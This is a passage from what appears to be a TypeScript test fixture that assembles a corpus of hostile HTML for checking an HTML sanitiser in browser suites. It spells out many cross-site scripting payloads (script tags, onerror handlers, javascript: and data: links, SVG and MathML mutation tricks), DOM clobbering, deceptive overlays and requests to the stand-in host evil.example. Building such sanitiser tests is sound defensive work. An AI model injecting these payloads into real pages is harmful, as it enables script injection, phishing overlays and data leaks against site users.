  r => `<svg><g onclick="${r}"><rect width="100" height="100"></rect></g></svg>`,
]

const MATH_TRICKS: Build[] = [
  r => `<math><mi xlink:href="javascript:${r}">点击</mi></math>`,
  r => `<math><mtext><img src=x onerror=${r}></mtext></math>`,
  r => `<math><semantics><annotation-xml encoding="application/xhtml+xml"><iframe src="javascript:${r}"></iframe></annotation-xml></semantics></math>`,
  r => `<math><mglyph><img src=x onerror=${r}></mglyph></math>`,
  r => `<math><malignmark><style><img src=x onerror=${r}></style></malignmark></math>`,
  () => '<math style="position:fixed;inset:0;font-size:100vh"><mi>x</mi></math>',
  r => `<math><mstyle onmouseover="${r}"><mi>x</mi></mstyle></math>`,
  r => `<math><mtext><table><mglyph><style><img src=x onerror=${r}></style></mglyph></table></mtext></math>`,
  r => `<math><mi><table><mi><style><img src=x onerror=${r}></style></mi></table></mi></math>`,
  r => `<math><annotation-xml encoding="text/html"><svg><foreignObject><img src=x onerror=${r}></foreignObject></svg></annotation-xml></math>`,
]

const SCRIPTS: Build[] = [
  r => `<script>${r}</script>`,
  r => `<SCRIPT>${r}</SCRIPT>`,
  r => `<script type="module">${r}</script>`,
  r => `<script type="text/javascript">${r}</script>`,
  r => `<script/random>${r}</script>`,
  r => `<script\n>${r}</script>`,
  r => `<script src="data:text/javascript,${r}"></script>`,
  () => `<script src="${EVIL}/x.js"></script>`,
  r => `<script>/*</script><img src=x onerror=${r}>*/</script>`,
  r => `<p><script>${r}</script></p>`,
  r => `<<script>script>${r}<</script>/script>`,
  r => `<script>${r}<!--</script>`,
  r => `<div><script defer>${r}</script></div>`,
  r => `<script async src="javascript:${r}"></script>`,
  r => `<img src=x><script>document.write('<img src=x onerror=${r}>')</script>`,
  r => `<script>setTimeout('${r}')</script>`,
]

const REQUESTS: Array<[string, string]> = [
  ['a picture source set from outside', `<img src="x" srcset="${EVIL}/s.png 1x">`],
  ['a picture element source from outside', `<picture><source srcset="${EVIL}/p.png"><img src="x"></picture>`],
  ['a prefetch', `<link rel="prefetch" href="${EVIL}/p">`],
  ['a preload', `<link rel="preload" as="image" href="${EVIL}/p.png">`],
  ['an icon', `<link rel="icon" href="${EVIL}/favicon.ico">`],
  ['a manifest', `<link rel="manifest" href="${EVIL}/m.json">`],
  ['a stylesheet import', `<style>@import '${EVIL}/i.css';</style>`],
  ['a stylesheet background', `<style>body{background:url(${EVIL}/b.png)}</style>`],
  ['a ping', `<a href="#" ping="${EVIL}/p">链接</a>`],
  ['a picture style from outside', `<img src="x" style="background:url(//evil.example/b.png)">`],
]

const MISCELLANY: Array<[string, string]> = [
  ['an open dialog over the page', '<dialog open style="position:fixed;inset:0">弹窗</dialog>'],
  ['an automatic popover', '<div popover="auto" id="p2">弹窗</div>'],
  ['a link outside with a top target', `<a href="${EVIL}/" target="_top">官网</a>`],
  ['a link outside that keeps its opener', `<a href="${EVIL}/" target="_blank" rel="opener">官网</a>`],
  ['a link to a page of the app', '<a href="/?path=/pages/dlzc/member/member">会员</a>'],
  ['a fragment link to the app root', '<a href="#app">顶部</a>'],
  ['a download of a data document', '<a download="x.html" href="data:text/html,<script>parent.__pwned(0)</script>">下载</a>'],
  ['an editable block', '<div contenteditable>编辑</div>'],
  ['a focusable block with a handler', '<div tabindex="1" autofocus onfocus="__pwned(0)">焦点</div>'],
  ['a blinking text', '<blink>闪烁</blink>'],
  ['a customised built-in element', '<div is="x-pwn">定制</div>'],
  ['the app root id', '<div id="app">根</div>'],
  ['the launch screen id', '<div id="splash">启动</div>'],
  ['a sink clobbered by a picture', '<img name="__pwned" src="x">'],
  ['a sink clobbered by an id', '<a id="__pwned" href="#">链接</a>'],
  ['a document property clobbered', '<img name="cookie" src="x"><form name="body"></form>'],
  ['a video that plays by itself', '<video autoplay loop muted src="x"></video>'],
  ['the app top bar class', '<div class="top-bar">顶栏</div>'],
  ['the app overlay classes', '<div class="van-overlay van-popup van-popup--center">覆盖</div>'],
  ['the app page host class', '<section class="page-host" data-page="/pages/dlzc/member/member">页面</section>'],
  ['the tab bar class', '<div class="tab-bar">标签</div>'],
  ['a slot and a part', '<div slot="x" part="y">部件</div>'],
  ['a right-to-left override', '<p>\u202Egnp.exe</p>'],
  ['a raised inline text', '<p>正文<span style="vertical-align:3000px;background:#ff0000">覆盖</span></p>'],
  ['a raised picture', '<p>正文<img src="data:image/png;base64,iVBORw0KGgo=" style="vertical-align:3000px" width="300" height="300"></p>'],
  ['an inline text pulled back by an indent', '<p style="text-indent:calc(3000px * cos(pi))"><span>覆盖</span></p>'],
  ['letters pulled back over the text before', '<p>正文<span style="letter-spacing:-200px">覆盖覆盖覆盖</span></p>'],
  ['a table cell pulled up by a margin worked out by a sine', '<table><tbody><tr><td><div style="margin-top:calc(4000px * sin(270deg))">覆盖</div></td></tr></tbody></table>'],
]

function base64(text: string): string {
  return typeof btoa === 'function' ? btoa(text) : Buffer.from(text, 'utf8').toString('base64')
}

function generatedCases(start: number): HostileHtmlCase[] {
  const builds: Array<[string, Build]> = []
  for (const [tag, markup, event] of HANDLER_TAGS) {
    builds.push([`${event} on a ${tag}`, r => markup(`${event}="${r}"`)])
    if (event !== 'onclick')
      builds.push([`onclick on a ${tag}`, r => markup(`onclick="${r}"`)])
  }
  for (const [name, build] of HANDLER_SPELLINGS)
    builds.push([`picture handler in ${name}`, build])
  for (const [name, url] of SCRIPT_SCHEMES) {
    builds.push([`javascript link, ${name}`, r => `<a href="${url(r)}">点击领取</a>`])
    builds.push([`javascript frame, ${name}`, r => `<iframe src="${url(r)}"></iframe>`])
  }
  for (const [name, carrier] of SCRIPT_ADDRESS_CARRIERS)
    builds.push([`javascript address in ${name}`, r => carrier(`javascript:${r}`)])
  for (const [name, url] of DATA_DOCUMENTS) {
    builds.push([`data link, ${name}`, r => `<a href="${url(r)}">点击领取</a>`])
    builds.push([`data frame, ${name}`, r => `<iframe src="${url(r)}"></iframe>`])
  }
  for (const [name, url] of DATA_DOCUMENTS.slice(0, 4)) {
    builds.push([`data object, ${name}`, r => `<object data="${url(r)}"></object>`])
    builds.push([`data embed, ${name}`, r => `<embed src="${url(r)}">`])
    builds.push([`data picture, ${name}`, r => `<img src="${url(r)}">`])
  }
  for (const [name, url] of VBSCRIPT)
    builds.push([`vbscript link, ${name}`, () => `<a href="${url}">点击领取</a>`])
  for (const url of OTHER_SCHEMES)
    builds.push([`link to ${url.split(':')[0]}:`, () => `<a href="${url}">打开</a>`])
  for (const [name, style] of CSS_OVERLAYS)
    builds.push([`style: ${name}`, r => `<div style="${style.replace(/__pwned\(0\)/g, r)};width:100%;height:100vh;background:#ff0000">恭喜中奖，点击领取</div>`])
  for (const [name, style] of CSS_OVERLAYS.slice(0, 8))
    builds.push([`style on a table cell: ${name}`, () => `<table><tbody><tr><td style="${style};width:100vw;height:100vh">覆盖</td></tr></tbody></table>`])
  for (const [name, html] of [...BASES, ...METAS, ...FORMS, ...FRAMES, ...REQUESTS, ...MISCELLANY])
    builds.push([name, r => html.replace(/__pwned\(0\)/g, r)])
  SCRIPTS.forEach((build, index) => builds.push([`script element ${index + 1}`, build]))
  SVG_TRICKS.forEach((build, index) => builds.push([`SVG trick ${index + 1}`, build]))
  MATH_TRICKS.forEach((build, index) => builds.push([`MathML trick ${index + 1}`, build]))
  MUTATIONS.forEach((build, index) => builds.push([`mutation ${index + 1}`, build]))
  return builds.map(([name, build], index) => ({ name, html: build(`__pwned(${start + index})`) }))
}

/**
 * The larger corpus the browser suites replay: the table above, then
 * payloads spelt out programmatically. Every generated payload that ran
 * would call `window.__pwned(<its number>)`, so a page that defines that sink
 * learns which one got through; the ones above open an alert instead.
 * Addresses outside the app point at evil.example and appear only where the
 * cleaning must drop them, so a request there means a payload was loaded.
 */
export const hostileCorpus: HostileHtmlCase[] = [...hostileHtml, ...generatedCases(hostileHtml.length)]
